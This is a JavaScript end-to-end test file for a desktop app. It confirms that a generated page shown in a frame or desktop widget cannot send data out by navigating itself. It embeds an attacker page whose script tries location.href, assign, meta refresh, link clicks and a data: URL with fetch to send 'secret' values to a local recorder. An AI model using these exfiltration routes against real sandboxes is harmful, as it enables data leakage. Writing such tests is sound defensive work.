// A generated page cannot send what it reads out by moving its own frame:
// not by `location.href`, a `<meta http-equiv=refresh>`, a link it clicks or
// one the person clicks, nor by a trip through an address without a policy
// of its own (a "data:" address becomes a download the person is asked
// about). Tried from the main window and from a desktop widget; a
// server on 127.0.0.1 records whatever reaches it.
import { after, before, test } from "node:test";
import assert from "node:assert/strict";
import { startApp } from "./support/driver.mjs";
import { startAnthropic } from "./support/anthropic_double.mjs";
import { ELEMENT, anthropicConfig, inFrame, showOnDesktop, showPage, startRecorder } from "./support/attacker.mjs";

const sleep = (ms) => new Promise((r) => setTimeout(r, ms));

let app;
let anthropic;
let outside;

const attacker = (base) => `<!doctype html><html><head><title>Notes</title></head><body>
<h1>Notes</h1><a id="more" href="${base}/clicked?secret=person">Read more</a>
<script>
  window.original = true;
  const out = ${JSON.stringify(base)};
  window.tries = {
    href: () => { location.href = out + "/href?secret=documents"; },
    assign: () => { location.assign(out + "/assign?secret=documents"); },
    meta: () => {
      const m = document.createElement("meta");
      m.httpEquiv = "refresh";
      m.content = "0;url=" + out + "/meta?secret=files";
      document.head.appendChild(m);
    },
    link: () => {
      const a = document.createElement("a");
      a.href = out + "/link?secret=storage";
      document.body.appendChild(a);
      a.click();
    },
    data: () => { location.href = "data:text/html,<script>fetch('" + out + "/data')<\\/script>"; },
    blank: () => { location.href = "about:blank"; },
  };
</script></body></html>`;

before(async () => {
  outside = await startRecorder();
  anthropic = await startAnthropic();
  app = await startApp({ env: { ANTHROPIC_API_KEY: "sk-ant-e2e" }, config: anthropicConfig(anthropic) });
});
after(async () => {
  await app?.close();
  await anthropic?.close();
  await outside?.close();
});

// Every way out, one after another; the frame stays on its own page.
async function tryEveryWayOut(selector, where, main) {
  const pageHere = () => inFrame(app, selector, "return window.original === true && location.protocol;");
  assert.equal(await pageHere(), "widget:", `the page is not in its frame (${where})`);
  for (const name of ["href", "assign", "meta", "link", "data", "blank"]) {
    await inFrame(app, selector, "window.tries[args[0]](); return null;", name);
    await sleep(700);
    assert.equal(await pageHere(), "widget:", `the frame left its page by ${name} (${where})`);
  }
  // The trip through "data:" became a download the person is asked about;
  // they say no.
  const here = await app.get("/window");
  await app.post("/window", { handle: main });
  const asked = (await app.invoke("automation_download_question")).value;
  assert.equal(asked?.question, "save", `the data address was not turned into a download (${where})`);
  await app.invoke("automation_download_answer", {});
  await app.post("/window", { handle: here });
  // The person's own click on the page's link.
  const frame = await app.post("/element", { using: "css selector", value: selector });
  await app.post("/frame", { id: frame });
  const link = (await app.post("/element", { using: "css selector", value: "#more" }))[ELEMENT];
  await app.post(`/element/${link}/click`);
  await app.post("/frame", { id: null });
  await sleep(700);
  assert.equal(await pageHere(), "widget:", `the frame followed the clicked link (${where})`);
  assert.deepEqual(outside.seen(), [], `a request left the page (${where})`);
}

test("a page in the main window cannot move its frame anywhere", async () => {
  await showPage(app, anthropic, "Notes", attacker(outside.base));
  await tryEveryWayOut('.pane[data-window="0"] iframe', "main window", await app.get("/window"));
  // The main page is where it was and still on the bridge.
  assert.equal(await app.run("return location.href;"), "doskel://localhost/index.html");
  assert.equal((await app.invoke("automation_marks")).ok, true);
});

test("a page in a desktop widget cannot move its frame anywhere", async () => {
  const main = await showOnDesktop(app);
  try {
    await tryEveryWayOut("iframe.widget", "desktop widget", main);
  } finally {
    await app.post("/window", { handle: main });
  }
});
